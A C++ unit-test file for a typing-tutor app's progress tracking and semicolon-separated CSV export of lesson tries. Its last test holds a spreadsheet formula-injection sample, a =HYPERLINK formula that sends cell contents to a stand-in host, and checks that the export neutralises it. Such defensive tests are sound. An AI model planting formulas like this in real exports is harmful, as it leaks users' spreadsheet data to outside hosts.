// The stored tries over time and their export for spreadsheets.

#include "app/ResultProgress.h"
#include "app/ResultFigures.h"
#include "app/LessonFlow.h"
#include "app/PracticeLesson.h"
#include "data/DataLessonResults.h"
#include "format/Data_tvkCoding.h"
#include "data/DataUserInfo.h"
#include "data/StudentSummary.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <sstream>

namespace fs = std::filesystem;

namespace {

CDataLessonResults Try(const CTvkDateTime& tm, double fSpeed, double fErrorRate, int64_t nSeconds,
                       const std::string& strText)
{
    CDataLessonResults r;
    r.m_tmLessonCompleted = tm;
    r.m_fTypingSpeed = fSpeed;
    r.m_fErrorRate = fErrorRate;
    r.m_tmspanDuration = nSeconds;
    r.m_strOriginalText = strText;
    r.m_strUserText = strText;
    r.m_nTypedToEnd = 1;
    return r;
}

CDataLessonParameters Params(int32_t nNumber, int32_t nSpeed, int32_t nErrorTenths)
{
    CDataLessonParameters p;
    p.m_nLessonNumber = nNumber;
    p.m_nSpeedLimit = nSpeed;
    p.m_nErrorRateLimit = nErrorTenths;
    return p;
}

// Series "Grund; Stufe" with lesson 1 tried twice and lesson 2 once, the second lesson's try
// made between the two tries of the first, and last a practice try under lesson 2's limits, fast
// and clean enough to meet them; series "Zahlen" with one try; a series without tries.
CDataUserInfo Student()
{
    CDataUserInfo user;
    user.m_strUserName = "anna";
    CDataLessons first;
    first.m_strLessonsName = "Grund; \"\xDC" "bung\""; // needs quoting; U with diaeresis
    first.m_arrDataLessonParameters = {Params(1, 60, 50), Params(2, 80, 40)};
    first.m_arrDataOneLessonResults.resize(2);
    first.m_arrDataOneLessonResults[0].m_arrLessonResults = {
        Try(CTvkDateTime(2026, 12, 1, 9, 0, 0), 55.26, 0.031, 95, "asdf jkl"),
        Try(CTvkDateTime(2026, 12, 3, 18, 30, 5), 72.5, 0.0125, 3725, "asdf jkl asdf"),
    };
    first.m_arrDataOneLessonResults[1].m_arrLessonResults = {
        Try(CTvkDateTime(2026, 12, 2, 10, 15, 0), 90.0, 0.0, 60, "fj"),
        Try(CTvkDateTime(2026, 12, 4, 7, 45, 0), 120.0, 0.0, 40, "fjfj"),
    };
    first.m_arrDataOneLessonResults[1].m_arrLessonResults.back().m_nLessonType = kLessonTypePractice;
    CDataLessons numbers;
    numbers.m_strLessonsName = "Zahlen";
    numbers.m_arrDataLessonParameters = {Params(7, 100, 20)};
    numbers.m_arrDataOneLessonResults.resize(1);
    numbers.m_arrDataOneLessonResults[0].m_arrLessonResults = {
        Try(CTvkDateTime(2026, 11, 30, 8, 0, 0), 101.0, 0.019, 30, "123"),
    };
    CDataLessons empty;
    empty.m_strLessonsName = "Leer";
    user.m_arrDataLessons = {first, numbers, empty};
    user.m_nSelectedDataLessonsIndex = 0;
    return user;
}

fs::path TempDir(const char* pszName)
{
    fs::path dir = fs::temp_directory_path() / ("tastino_progress_" + std::string(pszName) + "_" +
                                                std::to_string(::testing::UnitTest::GetInstance()->random_seed()));
    fs::remove_all(dir);
    fs::create_directories(dir);
    return dir;
}

std::string ReadFile(const fs::path& path)
{
    std::ifstream in(path, std::ios::binary);
    std::stringstream ss;
    ss << in.rdbuf();
    return ss.str();
}

} // namespace

TEST(ResultProgress, SeriesTriesInTimeOrderWithTheirLessonsLimits)
{
    const CDataUserInfo user = Student();
    const std::vector<SProgressPoint> points = SeriesProgress(user.m_arrDataLessons[0]);
    ASSERT_EQ(points.size(), 4u);
    struct Row { int32_t index; int32_t number; double speed; double error; int32_t speedLimit; double errorLimit; bool met; bool practice; };
    const Row expected[] = {
        {0, 1, 55.26, 3.1, 60, 5.0, false, false}, // too slow
        {1, 2, 90.0, 0.0, 80, 4.0, true, false},
        {0, 1, 72.5, 1.25, 60, 5.0, true, false},
        {1, 2, 120.0, 0.0, 80, 4.0, false, true}, // a practice try never meets a lesson's limits
    };
    for (size_t i = 0; i < 4; ++i) {
        EXPECT_EQ(points[i].m_nLessonIndex, expected[i].index) << i;
        EXPECT_EQ(points[i].m_nLessonNumber, expected[i].number) << i;
        EXPECT_DOUBLE_EQ(points[i].m_fSpeed, expected[i].speed) << i;
        EXPECT_NEAR(points[i].m_fErrorPercent, expected[i].error, 1e-9) << i;
        EXPECT_EQ(points[i].m_nSpeedLimit, expected[i].speedLimit) << i;
        EXPECT_DOUBLE_EQ(points[i].m_fErrorLimitPercent, expected[i].errorLimit) << i;
        EXPECT_EQ(points[i].m_bLimitsMet, expected[i].met) << i;
        EXPECT_EQ(points[i].m_bPractice, expected[i].practice) << i;
    }
    EXPECT_EQ(points[2].m_nCharacters, 13);
}

TEST(ResultProgress, LessonWithoutParametersAndTryWithoutDate)
{
    CDataLessons series;
    series.m_arrDataOneLessonResults.resize(2);
    series.m_arrDataOneLessonResults[1].m_arrLessonResults = {Try(CTvkDateTime(2026, 1, 2, 3, 4, 5), 10, 0.5, 1, "a"),
                                                              Try(CTvkDateTime(), 20, 0.0, 1, "b")};
    const std::vector<SProgressPoint> points = SeriesProgress(series);
    ASSERT_EQ(points.size(), 2u);
    EXPECT_FALSE(points[0].m_tmCompleted.IsValid()); // undated first
    EXPECT_EQ(points[0].m_nLessonNumber, 2);          // index + 1
    EXPECT_EQ(points[0].m_nSpeedLimit, 0);
    EXPECT_FALSE(points[0].m_bLimitsMet);
}

TEST(ResultProgress, CurrentSeriesOnlyForALessonOfASeries)
{
    CDataUserInfo user = Student();
    std::vector<SProgressPoint> points;
    EXPECT_TRUE(CurrentSeriesProgress(user, points));
    EXPECT_EQ(points.size(), 4u);
    user.m_nSelectedDataLessonsIndex = 2;
    EXPECT_TRUE(CurrentSeriesProgress(user, points));
    EXPECT_TRUE(points.empty());
    for (int32_t nIndex : {-1, 3}) {
        user.m_nSelectedDataLessonsIndex = nIndex;
        EXPECT_FALSE(CurrentSeriesProgress(user, points));
    }
    user.m_nSelectedDataLessonsIndex = 0;
    user.m_bTextFileLesson = 1;
    EXPECT_FALSE(CurrentSeriesProgress(user, points));
    EXPECT_TRUE(points.empty());
}

TEST(ResultProgress, CsvOfEveryTry)
{
    const std::string expected =
        "\xEF\xBB\xBF"
        "Lektionsreihe;Lektion;Art;Datum;Uhrzeit;Dauer;Zeichen;Geschwindigkeit [Anschläge/Minute];Fehlerrate [%];"
        "Limits erreicht\r\n"
        "\"Grund; \"\"Übung\"\"\";1;Lektion;01.12.2026;09:00:00;00:01:35;8;55,3;3,10;nein\r\n"
        "\"Grund; \"\"Übung\"\"\";2;Lektion;02.12.2026;10:15:00;00:01:00;2;90,0;0,00;ja\r\n"
        "\"Grund; \"\"Übung\"\"\";1;Lektion;03.12.2026;18:30:05;01:02:05;13;72,5;1,25;ja\r\n"
        "\"Grund; \"\"Übung\"\"\";2;Schwächen üben;04.12.2026;07:45:00;00:00:40;4;120,0;0,00;entfällt\r\n"
        "Zahlen;7;Lektion;30.11.2026;08:00:00;00:00:30;3;101,0;1,90;ja\r\n";
    EXPECT_EQ(ResultsCsv(Student()), expected);
    // A student without tries: the header line only.
    const std::string strEmpty = ResultsCsv(CDataUserInfo());
    EXPECT_EQ(std::count(strEmpty.begin(), strEmpty.end(), '\n'), 1);
}

// A try ended early meets no limits, however fast and clean it was: on the page and in the
// export, as the lesson's end said; also after the record was saved and read again, and for a
// try of an older record that did not store whether it was typed to its end.
TEST(ResultProgress, CancelledTryMeetsNoLimits)
{
    CDataUserInfo user;
    CDataLessons series;
    series.m_strLessonsName = "S";
    series.m_arrDataLessonParameters = {Params(1, 60, 50)};
    CDataLessonParameters& lesson = series.m_arrDataLessonParameters[0];
    user.m_arrDataLessons = {series};
    user.m_nSelectedDataLessonsIndex = 0;
    CDataMainFrame data;
    data.m_arrTextChars.resize(10);
    for (STextChar& c : data.m_arrTextChars) {
        c.m_chChar = 'a';
        c.m_nTime = 100; // 600 strokes per minute, no error
    }
    data.m_nPosition = 5; // the student ended the typing halfway
    CDataLessonResults results;
    bool bLimitsMet = true;
    std::string strLog;
    ASSERT_TRUE(RecordLessonTry(user, data, false, results, bLimitsMet, strLog));
    EXPECT_FALSE(bLimitsMet);
    data.m_nPosition = 10; // the next try typed to its end
    ASSERT_TRUE(RecordLessonTry(user, data, true, results, bLimitsMet, strLog));
    EXPECT_TRUE(bLimitsMet);

    std::string strXml;
    WriteXml(user, strXml);
    CData_tvkCoding lines;
    lines.SetFromText(strXml);
    CDataUserInfo read;
    ASSERT_TRUE(read.LoadDataFromLines(lines));
    ASSERT_EQ(read.m_arrDataLessons.size(), 1u);
    for (const CDataLessons* pSeries : {&user.m_arrDataLessons[0], &read.m_arrDataLessons[0]}) {
        const std::vector<SProgressPoint> points = SeriesProgress(*pSeries);
        ASSERT_EQ(points.size(), 2u);
        EXPECT_FALSE(points[0].m_bLimitsMet);
        EXPECT_TRUE(points[1].m_bLimitsMet);
    }
    const std::string strCsv = ResultsCsv(user);
    EXPECT_EQ(std::count(strCsv.begin(), strCsv.end(), '\n'), 3);
    EXPECT_NE(strCsv.find(";nein\r\n"), std::string::npos);

    // Older records: the summary tells what it can.
    struct Case { double errorRate; double speed; int32_t completed; double bestError; double bestSpeed; bool met; };
    const Case cases[] = {
        {0.01, 100.0, 0, 10.0, 0.0, false},   // no try of the lesson met the limits
        {0.01, 100.0, 1, 0.01, 100.0, true},  // it may be the try that did
        {0.01, 120.0, 1, 0.01, 100.0, false}, // faster than every completed try: ended early
        {0.005, 100.0, 1, 0.01, 100.0, false}, // cleaner than every completed try
        {0.06, 100.0, 1, 0.01, 120.0, false}, // above the error limit anyway
    };
    for (const Case& c : cases) {
        CDataLessonResults old;
        old.m_fErrorRate = c.errorRate;
        old.m_fTypingSpeed = c.speed;
        CDataOneLessonResults summary;
        summary.m_bCompleted = c.completed;
        summary.m_fBestErrorRate = c.bestError;
        summary.m_fBestTypingSpeed = c.bestSpeed;
        EXPECT_EQ(StoredTryMetLimits(old, summary, lesson.m_nErrorRateLimit, lesson.m_nSpeedLimit), c.met)
            << c.errorRate << " " << c.speed;
    }
}

TEST(ResultProgress, WriteAndFailedWrite)
{
    const fs::path dir = TempDir("write");
    const fs::path target = dir / "Versuche äöü.csv";
    std::string strError;
    ASSERT_TRUE(WriteResultsCsv(target.string(), Student(), strError)) << strError;
    EXPECT_EQ(ReadFile(target), ResultsCsv(Student()));
    EXPECT_TRUE(strError.empty());

    // A folder that does not exist: an error text, nothing written.
    EXPECT_FALSE(WriteResultsCsv((dir / "fehlt" / "x.csv").string(), Student(), strError));
    EXPECT_FALSE(strError.empty());
    EXPECT_FALSE(fs::exists(dir / "fehlt"));

    // A target that cannot be replaced (a folder): the folder stays, no temporary file is left.
    fs::create_directories(dir / "ordner.csv" / "inhalt");
    EXPECT_FALSE(WriteResultsCsv((dir / "ordner.csv").string(), Student(), strError));
    EXPECT_FALSE(strError.empty());
    EXPECT_TRUE(fs::is_directory(dir / "ordner.csv" / "inhalt"));
    size_t nFiles = 0;
    for ([[maybe_unused]] const auto& entry : fs::directory_iterator(dir))
        ++nFiles;
    EXPECT_EQ(nFiles, 2u); // the first export and the folder
    fs::remove_all(dir);
}

// A try read back from the record shows the rates it showed before it was saved, on every page
// and in the export: the record keeps the counts the rates are made of (the stored fractions
// alone are rounded to three and one decimals, so 5,44 % would come back as 5,40 % and a try just
// inside a limit would come back outside it).
TEST(ResultProgress, ReadRecordShowsTheRatesOfTheTyping)
{
    struct Case
    {
        const char* name;
        int32_t chars;       // 'a' (one stroke), the first nCapitals of them 'A' (two strokes)
        int32_t capitals;
        int32_t errors;      // one wrong keystroke on each of the first positions
        int64_t timeMs;      // typing time, spread over the characters
        int32_t speedLimit;
        int32_t errorTenths;
        const char* errorPercent; // as the summary page shows it
        const char* speed;
        bool met;
    };
    const Case cases[] = {
        {"5,44 % (stored 0.054)", 147, 0, 8, 14700, 60, 60, "5,44", "600,0", true},
        {"0,62 % (stored 0.006)", 161, 0, 1, 16100, 60, 10, "0,62", "600,0", true},
        {"errors on capitals weigh 2", 61, 4, 3, 9150, 60, 110, "9,23", "426,2", true},
        {"just inside the error limit", 440, 0, 13, 44000, 60, 30, "2,95", "600,0", true},
        {"just above the speed limit", 2501, 0, 0, 1500000, 100, 50, "0,00", "100,0", true},
        {"just below the speed limit", 2499, 0, 0, 1500000, 100, 50, "0,00", "100,0", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        CDataUserInfo user;
        user.m_strUserName = "anna";
        CDataLessons series;
        series.m_strLessonsName = "S";
        series.m_arrDataLessonParameters = {Params(1, c.speedLimit, c.errorTenths)};
        user.m_arrDataLessons = {series};
        user.m_nSelectedDataLessonsIndex = 0;
        CDataMainFrame data;
        data.m_arrTextChars.resize(static_cast<size_t>(c.chars));
        for (int32_t i = 0; i < c.chars; ++i) {
            STextChar& tc = data.m_arrTextChars[static_cast<size_t>(i)];
            tc.m_chChar = i < c.capitals ? 'A' : 'a';
            tc.m_nStrokes = i < c.capitals ? 2 : 1;
            tc.m_nTime = static_cast<int32_t>(c.timeMs / c.chars);
            if (i < c.errors)
                tc.m_arrErrors.push_back(STypedError{'s', 0, 100});
        }
        data.m_arrTextChars.back().m_nTime += static_cast<int32_t>(c.timeMs % c.chars);
        data.m_nPosition = c.chars;
        CDataLessonResults results;
        bool bLimitsMet = false;
        std::string strLog;
        ASSERT_TRUE(RecordLessonTry(user, data, true, results, bLimitsMet, strLog));
        EXPECT_EQ(bLimitsMet, c.met);

        std::string strXml;
        WriteXml(user, strXml);
        CData_tvkCoding lines;
        lines.SetFromText(strXml);
        CDataUserInfo read;
        ASSERT_TRUE(read.LoadDataFromLines(lines));
        ASSERT_EQ(read.m_arrDataLessons.size(), 1u);
        const CDataOneLessonResults& readLesson = read.m_arrDataLessons[0].m_arrDataOneLessonResults.at(0);
        ASSERT_EQ(readLesson.m_arrLessonResults.size(), 1u);
        const CDataLessonResults& readTry = readLesson.m_arrLessonResults[0];
        EXPECT_EQ(readTry.m_nStrokes, c.chars + c.capitals);

        // The summary page, the progress points, the export and the class overview's figures.
        const CDataLessonParameters& params = user.m_arrDataLessons[0].m_arrDataLessonParameters[0];
        const SMainResultsFields before = MainResultsFields(data, &params, &results, &user, false, false);
        const SMainResultsFields after = MainResultsFields(data, &params, &readTry, &read, false, false);
        EXPECT_EQ(before.m_strErrorRate, c.errorPercent);
        EXPECT_EQ(after.m_strErrorRate, c.errorPercent);
        EXPECT_EQ(before.m_strSpeed, c.speed);
        EXPECT_EQ(after.m_strSpeed, c.speed);
        const std::vector<SProgressPoint> pointsBefore = SeriesProgress(user.m_arrDataLessons[0]);
        const std::vector<SProgressPoint> pointsAfter = SeriesProgress(read.m_arrDataLessons[0]);
        ASSERT_EQ(pointsBefore.size(), 1u);
        ASSERT_EQ(pointsAfter.size(), 1u);
        EXPECT_DOUBLE_EQ(pointsAfter[0].m_fErrorPercent, pointsBefore[0].m_fErrorPercent);
        EXPECT_DOUBLE_EQ(pointsAfter[0].m_fSpeed, pointsBefore[0].m_fSpeed);
        EXPECT_EQ(pointsAfter[0].m_bLimitsMet, c.met);
        EXPECT_EQ(pointsBefore[0].m_bLimitsMet, c.met);
        const std::string strCsv = ResultsCsv(user);
        EXPECT_EQ(ResultsCsv(read), strCsv);
        EXPECT_NE(strCsv.find(std::string(";") + c.errorPercent + (c.met ? ";ja\r\n" : ";nein\r\n")), std::string::npos)
            << strCsv;
        EXPECT_EQ(MakeStudentSummary(read), MakeStudentSummary(user));
    }

    // A try of an older record, without counts: the stored fractions, as before.
    CDataLessonResults old;
    old.m_fErrorRate = 0.054;
    old.m_fTypingSpeed = 123.4;
    EXPECT_FALSE(old.HasCounts());
    EXPECT_DOUBLE_EQ(TryErrorRate(old), 0.054);
    EXPECT_DOUBLE_EQ(TryTypingSpeed(old), 123.4);
    // Counts that say nothing was typed: no rate.
    old.m_nStrokes = old.m_nErrorStrokes = old.m_nTimeMs = 0;
    EXPECT_EQ(TryErrorRate(old), 0.0);
    EXPECT_EQ(TryTypingSpeed(old), 0.0);
}

// Cells a spreadsheet would run get an apostrophe in front; numbers the export writes as numbers
// stay numbers.
TEST(ResultProgress, CsvCellsThatWouldRunAreNeutralised)
{
    const struct
    {
        const char* text;
        const char* field;
        const char* number;
    } cases[] = {
        {"anna", "anna", "anna"},
        {"=HYPERLINK(\"http://evil.example/?\"&A2;\"Details\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A2;\"\"Details\"\")\"", nullptr},
        {"+1+2", "'+1+2", "'+1+2"},
        {"-2+3", "'-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\"", "\"'\r=1\""},
        {"a=1", "a=1", "a=1"},
        {"-3", "'-3", "-3"},
        {"-3,5", "'-3,5", "-3,5"},
        {"128,0", "128,0", "128,0"},
        {"-", "'-", "'-"},
        {"-,5", "'-,5", "'-,5"},
        {"", "", ""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(CsvField(c.text), c.field) << c.text;
        if (c.number)
            EXPECT_EQ(CsvNumberField(c.text), c.number) << c.text;
    }
}
